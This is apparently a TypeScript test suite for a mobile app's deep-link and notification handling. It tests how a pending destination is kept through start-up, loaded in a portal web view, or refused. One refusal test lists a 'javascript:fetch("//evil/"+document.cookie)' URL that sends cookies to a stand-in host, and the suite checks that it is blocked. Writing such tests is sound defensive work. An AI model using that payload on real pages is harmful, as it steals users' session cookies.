// The pending destination through the real start-up over the memory platform: the splash
// screen's gate, the location wait, the page's web view, push and local notification taps.
import { SplashScreenState } from '../connectivity/SplashScreenState';
import { flushDebugLog } from '../log/log';
import { SocketException } from '../platform/host-resolver';
import type { WebViewCreationRequest } from '../platform/web-view';
import {
  createHomeWebviewPageState,
  type HomeWebviewPageState,
} from '../portal/HomeWebviewPageState';
import { main } from '../startup/main';
import type { MyApp } from '../startup/MyApp';
import { freshCore } from '../../../test/core-harness';
import {
  TEST_PORTAL,
  fix,
  pushMessage,
  type MemoryPlatform,
  type MemoryPlatformOptions,
} from '../../../test/memory-platform';
import { settle, watchProcess } from '../../../test/process-watch';

watchProcess();

const PAGE = `${TEST_PORTAL}orders/7`;
const SECRET = 'tok-9f8e7d';

interface Run {
  platform: MemoryPlatform;
  app: MyApp;
  splash: SplashScreenState;
}

interface Booted {
  platform: MemoryPlatform;
}

/** A fresh process whose platform has a link source and a location fix. */
async function boot(options: MemoryPlatformOptions = {}): Promise<Booted> {
  const platform = freshCore({ links: true, ...options });
  platform.location.nextFix = fix(10, 106);
  return { platform };
}

/** Start-up and the splash screen's first build. */
async function start(booted: Booted): Promise<Run> {
  const app = await main(booted.platform);
  const splash = new SplashScreenState({
    hostResolver: booted.platform.hostResolver,
    probeHost: booted.platform.settings.probeHost,
    notificationSlot: app.notificationSlot,
  });
  splash.build();
  await settle();
  return Object.assign(booted, { app, splash });
}

/** The portal page as a host shows it after a successful probe. */
async function showPage(run: Run): Promise<HomeWebviewPageState> {
  const page = createHomeWebviewPageState(run.app, { platform: run.platform, os: 'android' });
  page.start();
  await settle();
  return page;
}

function webView(page: HomeWebviewPageState): WebViewCreationRequest {
  const request = page.getSnapshot().webView;
  if (request === null) throw new Error('no web view');
  return request;
}

async function consoleLines(platform: MemoryPlatform): Promise<string[]> {
  await settle();
  await flushDebugLog();
  return platform.log.of('console');
}

const destinationLines = (lines: readonly string[]): string[] =>
  lines.filter((l) => l.startsWith('destination'));

describe('no destination', () => {
  it('the web view is created at the portal root, no destination line, nothing else loaded', async () => {
    const booted = await boot();
    const run = await start(booted);
    const page = await showPage(run);
    const request = webView(page);
    expect(request.initialRequest.url).toBe(TEST_PORTAL);
    const controller = run.platform.controller(TEST_PORTAL);
    request.handlers.onWebViewCreated(controller);
    request.handlers.onLoadStop(TEST_PORTAL);
    expect(destinationLines(await consoleLines(run.platform))).toEqual([]);
    expect(run.platform.calls.filter((c) => c.startsWith('webView.loadUrl'))).toEqual([]);
  });
});

describe('a destination known before the web view exists', () => {
  it('is kept through an offline probe, its retry and the location wait, and is the one load', async () => {
    const booted = await boot();
    booted.platform.links!.initialUrl = `${PAGE}?token=${SECRET}#x`;
    booted.platform.hostResolver.answer = new SocketException(
      'google.com',
      'No address associated with hostname, errno = 7',
    );
    const gates = booted.platform.faults.gate('location.serviceEnabled');
    const run = await start(booted);
    expect(run.splash.getSnapshot().view).toBe('failure');
    run.splash.retry();
    await settle();
    run.platform.hostResolver.answer = [
      { address: '1.1.1.1', rawAddress: new Uint8Array([1, 1, 1, 1]) },
    ];
    run.splash.retry();
    await settle();
    const page = await showPage(run);
    expect(page.getSnapshot().webView).toBeNull();
    expect(run.app.destination?.peek()).toBe(`${PAGE}?token=${SECRET}#x`);

    gates[0]?.resolve();
    await settle();
    const request = webView(page);
    expect(request.initialRequest.url).toBe(`${PAGE}?token=${SECRET}#x`);
    const controller = run.platform.controller(PAGE);
    request.handlers.onWebViewCreated(controller);
    request.handlers.onLoadStop(PAGE);
    page.rebuild();
    await settle();
    expect(run.platform.calls.filter((c) => c.startsWith('webView.loadUrl'))).toEqual([]);
    const lines = await consoleLines(run.platform);
    expect(destinationLines(lines)).toEqual([
      `destination from launch link: ${PAGE}`,
      `destination: ${PAGE} waits for the portal page`,
      `destination: opening ${PAGE} in the portal`,
    ]);
    expect(lines.join('\n')).not.toContain(SECRET);
  });

  it('the latest of two wins', async () => {
    const booted = await boot();
    const run = await start(booted);
    run.platform.links!.open(`${TEST_PORTAL}first`);
    run.platform.links!.open(`${TEST_PORTAL}second`);
    const page = await showPage(run);
    expect(webView(page).initialRequest.url).toBe(`${TEST_PORTAL}second`);
    expect(destinationLines(await consoleLines(run.platform))).toContain(
      `destination: ${TEST_PORTAL}first dropped for a newer one`,
    );
  });

  it('a launching link reported after a later link is older and left', async () => {
    const booted = await boot();
    const gates = booted.platform.faults.gate('links.getInitialUrl');
    booted.platform.links!.initialUrl = `${TEST_PORTAL}old`;
    const run = await start(booted);
    run.platform.links!.open(`${TEST_PORTAL}new`);
    expect(gates).toHaveLength(1);
    gates[0]?.resolve();
    await settle();
    const page = await showPage(run);
    expect(webView(page).initialRequest.url).toBe(`${TEST_PORTAL}new`);
    expect(destinationLines(await consoleLines(run.platform))).not.toContain(
      `destination from launch link: ${TEST_PORTAL}old`,
    );
  });
});

describe('a destination that arrives while the portal is shown', () => {
  it('loads in the existing web view once its first load has ended, exactly once', async () => {
    const booted = await boot();
    const run = await start(booted);
    const page = await showPage(run);
    const request = webView(page);
    const controller = run.platform.controller(TEST_PORTAL);
    request.handlers.onWebViewCreated(controller);
    run.platform.links!.open(PAGE);
    await settle();
    // The initial request is still loading: the destination must not race it.
    expect(controller.history).toEqual([TEST_PORTAL]);
    request.handlers.onLoadStop(TEST_PORTAL);
    await settle();
    expect(controller.history).toEqual([TEST_PORTAL, PAGE]);
    request.handlers.onLoadStop(PAGE);
    page.rebuild();
    run.splash.build();
    await settle();
    expect(controller.history).toEqual([TEST_PORTAL, PAGE]);

    run.platform.links!.open(`${TEST_PORTAL}next`);
    await settle();
    expect(controller.history).toEqual([TEST_PORTAL, PAGE, `${TEST_PORTAL}next`]);
  });

  it('a failed load of it is a line; the page goes on', async () => {
    const booted = await boot();
    const run = await start(booted);
    const page = await showPage(run);
    const request = webView(page);
    request.handlers.onWebViewCreated(run.platform.controller(TEST_PORTAL));
    request.handlers.onLoadStop(TEST_PORTAL);
    run.platform.faults.fail('webView.loadUrl', new Error('view gone'), 1);
    run.platform.links!.open(`${PAGE}?secret=${SECRET}`);
    const lines = await consoleLines(run.platform);
    expect(lines).toContain(`destination ${PAGE}: Error: view gone`);
    expect(lines.join('\n')).not.toContain(SECRET);
  });
});

describe('outside and refused destinations', () => {
  it.each([
    ['another origin', 'https://news.example.com/a?b=1', 'https://news.example.com/a?b=1', true],
    ['a phone number', 'tel:+84123', 'tel:+84123', false],
  ])('%s goes to the URL launcher; the web view stays', async (_n, url, launched, sheet) => {
    const booted = await boot();
    const run = await start(booted);
    run.platform.links!.open(url);
    const page = await showPage(run);
    expect(webView(page).initialRequest.url).toBe(TEST_PORTAL);
    await settle();
    expect(run.platform.urlLauncher.launched).toEqual([
      {
        url: launched,
        options: {
          useWebView: false,
          inAppBrowserSheet: sheet,
          headers: {},
          enableJavaScript: false,
          enableDomStorage: false,
          universalLinksOnly: false,
        },
      },
    ]);
  });

  it('a scheme nothing can open is a line, not a load', async () => {
    const booted = await boot();
    const run = await start(booted);
    run.platform.links!.open('zalo://chat?u=1');
    expect(destinationLines(await consoleLines(run.platform))).toEqual([
      'destination from link: zalo://chat',
      'destination: zalo://chat goes to another app',
      'destination: nothing can open zalo://chat',
    ]);
  });

  it.each([
    ['javascript:fetch("//evil/"+document.cookie)', 'javascript: URL'],
    ['https://user:pw@portal.example.vn/', 'a URL with credentials'],
    ['not a url', 'not a URL'],
  ])('%s is refused with a line and keeps a waiting destination', async (url, reason) => {
    const booted = await boot();
    const run = await start(booted);
    run.platform.links!.open(PAGE);
    run.platform.links!.open(url);
    const lines = destinationLines(await consoleLines(run.platform));
    expect(lines).toContain(`destination refused: ${reason}`);
    expect(lines.join('\n')).not.toContain('pw');
    const page = await showPage(run);
    expect(webView(page).initialRequest.url).toBe(PAGE);
    expect(run.platform.urlLauncher.launched).toEqual([]);
  });
});

describe('notification taps', () => {
  it('the launching push message: its own line first, then its url is the initial request', async () => {
    const booted = await boot();
    booted.platform.push.client.initialMessage = pushMessage({ url: PAGE, k: 'v' }, 'Đơn hàng');
    const run = await start(booted);
    const lines = await consoleLines(run.platform);
    const own = lines.indexOf('>>> _onInitialFCMMessage: Đơn hàng');
    expect(own).toBeGreaterThanOrEqual(0);
    expect(lines.indexOf(`destination from push launch: ${PAGE}`)).toBe(own + 1);
    const page = await showPage(run);
    expect(webView(page).initialRequest.url).toBe(PAGE);
  });

  it('an opened-app tap loads its url in the web view after the handler line', async () => {
    const booted = await boot();
    const run = await start(booted);
    const page = await showPage(run);
    const request = webView(page);
    const controller = run.platform.controller(TEST_PORTAL);
    request.handlers.onWebViewCreated(controller);
    request.handlers.onLoadStop(TEST_PORTAL);
    run.platform.push.client.deliverOpened(pushMessage({ url: PAGE }));
    await settle();
    expect(controller.history).toEqual([TEST_PORTAL, PAGE]);
    const lines = await consoleLines(run.platform);
    expect(lines.indexOf(`destination from push: ${PAGE}`)).toBe(
      lines.indexOf(`>>> _onOpenedAppFCMMessage: {url: ${PAGE}}`) + 1,
    );
  });

  it('a foreground message with a url opens nothing', async () => {
    const booted = await boot();
    const run = await start(booted);
    run.platform.push.client.deliverForeground(pushMessage({ url: PAGE }));
    expect(destinationLines(await consoleLines(run.platform))).toEqual([]);
    expect(run.app.destination?.peek()).toBeNull();
  });

  it.each([
    ['a URL payload opens', PAGE, PAGE],
    ['a payload that is no URL is only logged', '{"id":4}', null],
  ])('local notification tap: %s', async (_n, payload, pending) => {
    const booted = await boot();
    const run = await start(booted);
    await run.platform.localNotifications.onTap?.({
      notificationId: 1,
      actionId: null,
      input: null,
      payload,
    });
    await flushDebugLog();
    expect(run.platform.log.of('debug')).toContain(`selectNotification payload: ${payload}`);
    expect(run.app.destination?.peek()).toBe(pending);
  });
});

describe('a destination offered to the portal page (brelvano:open)', () => {
  const TOKEN = '0123456789abcdef';

  /** A page shown at `PAGE` whose page API said hello and answers "open" with `prevented`. */
  async function pageWithApi(prevented: boolean | null) {
    const run = await start(await boot());
    const page = await showPage(run);
    const request = webView(page);
    const controller = run.platform.controller(PAGE);
    request.handlers.onWebViewCreated(controller);
    request.handlers.onLoadStop(PAGE);
    const api = request.pageApi!;
    const sent: unknown[] = [];
    api.connect((reply) => {
      sent.push(reply);
      if (prevented === null || !('q' in reply) || reply.q === undefined) return;
      void api.receive({ k: TOKEN, q: reply.q, p: prevented }, PAGE);
    });
    await api.receive({ k: TOKEN, h: 1 }, PAGE);
    return { run, page, sent };
  }

  const loads = (run: Run) => run.platform.calls.filter((c) => c.startsWith('webView.loadUrl'));

  it('is left to the page when it calls preventDefault(): no load', async () => {
    const { run, sent } = await pageWithApi(true);
    run.platform.links!.open(`${TEST_PORTAL}orders/8`);
    await settle();
    expect(sent).toEqual([{ k: TOKEN, ev: 'open', d: { url: `${TEST_PORTAL}orders/8` }, q: 1 }]);
    expect(loads(run)).toEqual([]);
    expect(destinationLines(await consoleLines(run.platform))).toContain(
      `destination ${TEST_PORTAL}orders/8: routed by the page`,
    );
  });

  it('is loaded as before when the page lets it through', async () => {
    const { run } = await pageWithApi(false);
    run.platform.links!.open(`${TEST_PORTAL}orders/9`);
    await settle();
    expect(loads(run)).toEqual([`webView.loadUrl(${TEST_PORTAL}orders/9)`]);
  });

  it('tells the page of the app going to the background and back, once per change', async () => {
    const { page, sent } = await pageWithApi(null);
    page.appLifecycle('background');
    page.appLifecycle('background');
    page.appLifecycle('active');
    await settle();
    expect(sent).toEqual([
      { k: TOKEN, ev: 'pause', d: null },
      { k: TOKEN, ev: 'resume', d: null },
    ]);
  });
});
